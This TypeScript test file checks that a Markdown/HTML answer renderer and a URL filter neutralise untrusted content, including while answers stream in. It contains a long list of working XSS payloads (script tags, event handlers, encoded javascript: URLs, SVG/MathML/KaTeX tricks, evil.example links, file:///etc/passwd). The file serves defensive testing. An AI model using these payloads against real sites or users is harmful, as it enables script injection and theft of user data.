import './testing/setup'
import { describe, expect, it } from 'vitest'
import { IncrementalRenderer } from './incremental'
import { renderHtmlAnswer, renderMarkdown } from './render'
import { safeExternalUrl } from './safeUrl'
import { findDanger } from './testing/danger'
import { everyChar } from './testing/frames'

// Payloads that work in raw HTML, whether the answer is HTML or Markdown.
const HTML_PAYLOADS = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<img src=x onerror=alert(1)>',
  '<IMG SRC="javascript:alert(1)">',
  '<img src="x" onerror="alert(1)"',
  '<img """><script>alert(1)</script>">',
  '<<script>alert(1)//<</script>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<body onload=alert(1)>',
  '<input autofocus onfocus=alert(1)>',
  '<details open ontoggle=alert(1)>x</details>',
  '<a href="#" onclick="alert(1)">x</a>',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href="&#106;avascript:alert(1)">x</a>',
  '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(1)">x</a>',
  '<a href="java&#x09;script:alert(1)">x</a>',
  '<a href=" javascript:alert(1)">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<a href="https://evil.example/" target="_top">x</a>',
  '<a href="file:///etc/passwd">x</a>',
  '<a data-href="javascript:alert(1)" class="marked-link">x</a>',
  '<area href="javascript:alert(1)">',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="javascript:alert(1)">',
  '<form action="https://evil.example/"><input name=p><button>go</button></form>',
  '<button formaction="javascript:alert(1)">x</button>',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<base href="javascript:alert(1)//">',
  '<link rel=stylesheet href="https://evil.example/x.css">',
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">XSS</text></a></svg>',
  '<svg><a href="https://evil.example/"><text>x</text></a></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><set attributeName="href" to="javascript:alert(1)"/></svg>',
  '<svg><use href="data:image/svg+xml;base64,PHN2ZyBpZD0neCc+PC9zdmc+#x"/></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<math href="javascript:alert(1)">x</math>',
  '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<template><script>alert(1)</script></template>',
  '<div style="background:url(javascript:alert(1))">x</div>',
  '<div style="width: expression(alert(1))">x</div>',
  '<div style="background:url(&quot;java\\73 cript:alert(1)&quot;)">x</div>',
  '<style>@import "https://evil.example/x.css"; body{display:none}</style>',
  '<div style="position:fixed;inset:0" onmouseover="alert(1)">cover</div>',
]

// Payloads that only mean something as Markdown.
const MARKDOWN_PAYLOADS = [
  '[x](javascript:alert(1))',
  '[x](JAVASCRIPT:alert(1))',
  '[x](javascript&#58;alert(1))',
  '[x](&#106;avascript:alert(1))',
  '[x](vbscript:msgbox(1))',
  '[x](data:text/html;base64,PHNjcmlwdD4=)',
  '[x](<javascript:alert(1)>)',
  '[x](file:///etc/passwd)',
  '![x](javascript:alert(1))',
  '![x](x" onerror="alert(1))',
  '[x](https://ok.example "t\\" onmouseover=\\"alert(1)")',
  '<javascript:alert(1)>',
  '[a][r]\n\n[r]: javascript:alert(1)',
  '$\\href{javascript:alert(1)}{x}$',
  '$\\url{javascript:alert(1)}$',
  '$$\n\\href{javascript:alert(1)}{click}\n$$\n',
  '$\\htmlId{x}{y}$ $\\htmlStyle{background:url(javascript:alert(1))}{y}$',
  '$\\includegraphics{javascript:alert(1)}$',
  '```<img src=x onerror=alert(1)>\ncode\n```',
  '```js" onmouseover="alert(1)\ncode\n```',
  '`<script>alert(1)</script>`',
  '**<img src=x onerror=alert(1)>**',
  '| a |\n|---|\n| <img src=x onerror=alert(1)> |',
  '- [x](javascript:alert(1))\n  - <svg onload=alert(1)>',
  '> <iframe src="javascript:alert(1)">',
]

describe('sanitising untrusted answers', () => {
  it.each([...HTML_PAYLOADS, ...MARKDOWN_PAYLOADS])('Markdown answer %s renders harmless', (payload) => {
    expect(findDanger(renderMarkdown(payload))).toEqual([])
  })

  it.each(HTML_PAYLOADS)('HTML answer %s renders harmless', (payload) => {
    expect(findDanger(renderHtmlAnswer(payload))).toEqual([])
  })

  // A half-arrived payload is a different payload; every prefix must be harmless too.
  it.each([...HTML_PAYLOADS, ...MARKDOWN_PAYLOADS])('stays harmless on every frame while %s streams in', (payload) => {
    const renderer = new IncrementalRenderer()
    const dirty = everyChar(`前文\n\n${payload}\n\n后文`).filter((frame) => findDanger(renderer.render(frame)).length > 0)
    expect(dirty).toEqual([])
  })

  it('keeps safe content around the payloads', () => {
    const host = document.createElement('div')
    host.innerHTML = renderMarkdown('前 <img src=x onerror=alert(1)> 后\n\n[好链接](https://example.com)')
    expect(host.textContent).toContain('前')
    expect(host.textContent).toContain('后')
    expect(host.querySelector('img')?.getAttribute('src')).toBe('x')
    expect(host.querySelector('a')?.getAttribute('data-href')).toBe('https://example.com/')
  })

  it('shows KaTeX commands that would need trust in the error colour, not as links', () => {
    const host = document.createElement('div')
    host.innerHTML = renderMarkdown('$\\href{https://example.com}{x}$')
    expect(host.querySelector('a')).toBeNull()
    const shown = host.querySelector('.katex [style*="#cc0000"]')
    expect(shown?.textContent).toBe('\\href')
  })
})

describe('safeExternalUrl', () => {
  it.each([
    ['https://example.com/a?b=1#c', 'https://example.com/a?b=1#c'],
    ['http://example.com', 'http://example.com/'],
    ['mailto:someone@example.com', 'mailto:someone@example.com'],
    [' https://example.com ', 'https://example.com/'],
    ['javascript:alert(1)', null],
    ['java\tscript:alert(1)', null],
    ['JAVASCRIPT:alert(1)', null],
    ['data:text/html,x', null],
    ['file:///etc/passwd', null],
    ['tinuvo://share-prompt?id=1', null],
    ['/relative/path', null],
    ['', null],
    [null, null],
  ])('%s → %s', (input, expected) => {
    expect(safeExternalUrl(input)).toBe(expected)
  })
})
